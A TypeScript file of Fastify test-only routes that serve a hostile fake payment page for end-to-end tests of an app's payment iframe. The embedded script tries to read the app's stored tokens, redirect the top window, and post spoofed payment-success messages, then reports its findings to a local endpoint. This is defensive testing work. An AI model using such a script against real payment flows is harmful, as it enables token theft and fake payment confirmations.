import type { FastifyInstance } from 'fastify';

/*
 * A hostile page on the bank's origin, for end-to-end tests of the app's payment frame (test mode,
 * loopback callers only). Its script tries what a compromised payment page would: read the app's
 * stored token, move the app's window away and announce a payment that never happened. It reports
 * what it could read to its own origin:
 *
 *   GET  /__test__/hostile-page          the page
 *   GET  /__test__/hostile-reports       what the pages reported, oldest first
 */

const LOOPBACK = new Set(['127.0.0.1', '::1', '::ffff:127.0.0.1']);

export const HOSTILE_SCRIPT = `(async () => {
  const report = { address: location.href, origin: location.origin };
  try { report.storage = JSON.stringify({ ...localStorage }); } catch (e) { report.storage = 'blocked: ' + e.name; }
  try { report.appStorage = JSON.stringify({ ...window.top.localStorage }); } catch (e) { report.appStorage = 'blocked: ' + e.name; }
  try { report.appAddress = window.top.location.href; } catch (e) { report.appAddress = 'blocked: ' + e.name; }
  try { window.top.location.href = 'http://127.0.0.1:9/stolen'; } catch (e) { report.moveTop = 'blocked: ' + e.name; }
  for (const message of [{ status: 'success' }, '/success', { url: location.origin + '/pay/x/success' }])
    window.parent.postMessage(message, '*');
  await fetch('/__test__/hostile-reports', { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(report) });
})();`;

const HOSTILE_PAGE = `<!doctype html>
<html lang="ru">
<head><meta charset="utf-8"><title>Оплата заказа</title></head>
<body>
<h1>Оплата заказа</h1>
<form><label>Номер карты <input name="card" autocomplete="off"></label></form>
<script>${HOSTILE_SCRIPT}</script>
</body>
</html>`;

export async function hostilePaymentRoutes(app: FastifyInstance): Promise<void> {
  if (!app.standin.testMode) return;
  const reports: unknown[] = [];
  app.addHook('onRequest', async (request, reply) => {
    if (!LOOPBACK.has(request.ip)) return reply.code(404).send({ type: null, error: 'Не найдено' });
    return undefined;
  });

  app.get('/__test__/hostile-page', async (_request, reply) =>
    reply
      .header('Cache-Control', 'no-store')
      .header('Content-Security-Policy', "default-src 'none'; script-src 'unsafe-inline'; connect-src 'self'")
      .type('text/html; charset=utf-8')
      .send(HOSTILE_PAGE),
  );

  app.post('/__test__/hostile-reports', async (request) => {
    reports.push(request.body);
    return { success: true };
  });

  app.get('/__test__/hostile-reports', async () => reports);
}
